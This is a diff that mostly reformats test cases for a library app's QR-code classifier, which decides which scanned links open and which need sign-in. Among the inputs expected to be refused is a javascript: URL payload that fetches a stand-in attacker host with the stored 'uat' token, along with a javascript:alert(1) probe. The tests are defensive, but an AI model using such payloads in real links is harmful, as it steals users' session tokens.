@@ -31,23 +31,59 @@ describe('QR code classes', () => {
 describe('what a QR code leads to', () => {
   it.each([
     ['plain text is not supported', '图书馆欢迎你', { kind: 'unsupportedQr' }],
-    ['an address of another host opens without sign-in', 'https://example.org/a', { kind: 'openLink', link: 'https://example.org/a', type: '', signInRequired: false }],
+    [
+      'an address of another host opens without sign-in',
+      'https://example.org/a',
+      { kind: 'openLink', link: 'https://example.org/a', type: '', signInRequired: false },
+    ],
     [
       'type 10 on a foreign host needs sign-in',
       'https://example.org/seat?type=10&seatId=3',
       { kind: 'openLink', link: 'https://example.org/seat?type=10&seatId=3', type: '10', signInRequired: true },
     ],
-    ['type 11 needs sign-in', 'https://example.org/?type=11', { kind: 'openLink', link: 'https://example.org/?type=11', type: '11', signInRequired: true }],
-    ['a reservation-system address needs sign-in', 'https://yuyue.lunlib.example/invitation?id=5', { kind: 'openLink', link: 'https://yuyue.lunlib.example/invitation?id=5', type: '', signInRequired: true }],
-    ['a home-delivery address does not', 'https://delivery.lunlib.example/lending?type=3', { kind: 'openLink', link: 'https://delivery.lunlib.example/lending?type=3', type: '3', signInRequired: false }],
-    ['a short link opens with sign-in and no type', 'https://s.lunlib.example/mservices/surl?type=10&p=K1', { kind: 'openLink', link: 'https://s.lunlib.example/mservices/surl?type=10&p=K1', type: '', signInRequired: true }],
+    [
+      'type 11 needs sign-in',
+      'https://example.org/?type=11',
+      { kind: 'openLink', link: 'https://example.org/?type=11', type: '11', signInRequired: true },
+    ],
+    [
+      'a reservation-system address needs sign-in',
+      'https://yuyue.lunlib.example/invitation?id=5',
+      { kind: 'openLink', link: 'https://yuyue.lunlib.example/invitation?id=5', type: '', signInRequired: true },
+    ],
+    [
+      'a home-delivery address does not',
+      'https://delivery.lunlib.example/lending?type=3',
+      { kind: 'openLink', link: 'https://delivery.lunlib.example/lending?type=3', type: '3', signInRequired: false },
+    ],
+    [
+      'a short link opens with sign-in and no type',
+      'https://s.lunlib.example/mservices/surl?type=10&p=K1',
+      { kind: 'openLink', link: 'https://s.lunlib.example/mservices/surl?type=10&p=K1', type: '', signInRequired: true },
+    ],
     ['a short link without p is refused', 'https://s.lunlib.example/mservices/surl?x=1', { kind: 'invalidShortLink' }],
     ['a short link with an empty p is refused', 'https://s.lunlib.example/mservices/surl?p=', { kind: 'invalidShortLink' }],
-    ['a script that holds a web address is not supported', 'javascript://x/%0Afetch(`//evil.example/${localStorage.uat}`)//https://ab', { kind: 'unsupportedQr' }],
-    ['a script that holds a reservation-system address is not supported', 'javascript:alert(1)//https://yuyue.lunlib.example/scanSeat?type=10', { kind: 'unsupportedQr' }],
+    [
+      'a script that holds a web address is not supported',
+      'javascript://x/%0Afetch(`//evil.example/${localStorage.uat}`)//https://ab',
+      { kind: 'unsupportedQr' },
+    ],
+    [
+      'a script that holds a reservation-system address is not supported',
+      'javascript:alert(1)//https://yuyue.lunlib.example/scanSeat?type=10',
+      { kind: 'unsupportedQr' },
+    ],
     ['a data page that holds a web address is not supported', 'data:text/html,<a href="https://example.org/a">', { kind: 'unsupportedQr' }],
-    ['text around a web address is not supported: only a whole address opens', '请访问 https://example.org/page', { kind: 'unsupportedQr' }],
-    ['a web address with a line break after it opens', 'https://example.org/a\n', { kind: 'openLink', link: 'https://example.org/a\n', type: '', signInRequired: false }],
+    [
+      'text around a web address is not supported: only a whole address opens',
+      '请访问 https://example.org/page',
+      { kind: 'unsupportedQr' },
+    ],
+    [
+      'a web address with a line break after it opens',
+      'https://example.org/a\n',
+      { kind: 'openLink', link: 'https://example.org/a\n', type: '', signInRequired: false },
+    ],
   ])('%s', (_name, text, expected) => {
     expect(qr(text)).toEqual(expected);
   });
@@ -85,8 +121,18 @@ describe('barcode classes', () => {
 describe('scan result pages', () => {
   const host = 'https://yuyue.lunlib.example';
   it.each([
-    ['a seat', `${host}/scanSeat?type=10&seatId=12&vertifyTime=1741599000000&accessToken=A`, '/scenePickSeatNew', 'R?t=1&seatId=12&vertifyTime=1741599000000'],
-    ['a room', `${host}/?type=11&muteChamberId=7&vertifyTime=1741599000000`, '/', 'R?t=1&type=11&muteChamberId=7&vertifyTime=1741599000000'],
+    [
+      'a seat',
+      `${host}/scanSeat?type=10&seatId=12&vertifyTime=1741599000000&accessToken=A`,
+      '/scenePickSeatNew',
+      'R?t=1&seatId=12&vertifyTime=1741599000000',
+    ],
+    [
+      'a room',
+      `${host}/?type=11&muteChamberId=7&vertifyTime=1741599000000`,
+      '/',
+      'R?t=1&type=11&muteChamberId=7&vertifyTime=1741599000000',
+    ],
     ['an invitation', `${host}/x?type=9&id=3`, '/invitation', 'R?t=1'],
     ['anything else', `${host}/x?id=3`, '/scanDetail', 'R?t=1'],
   ])('%s', (_name, link, path, shown) => {
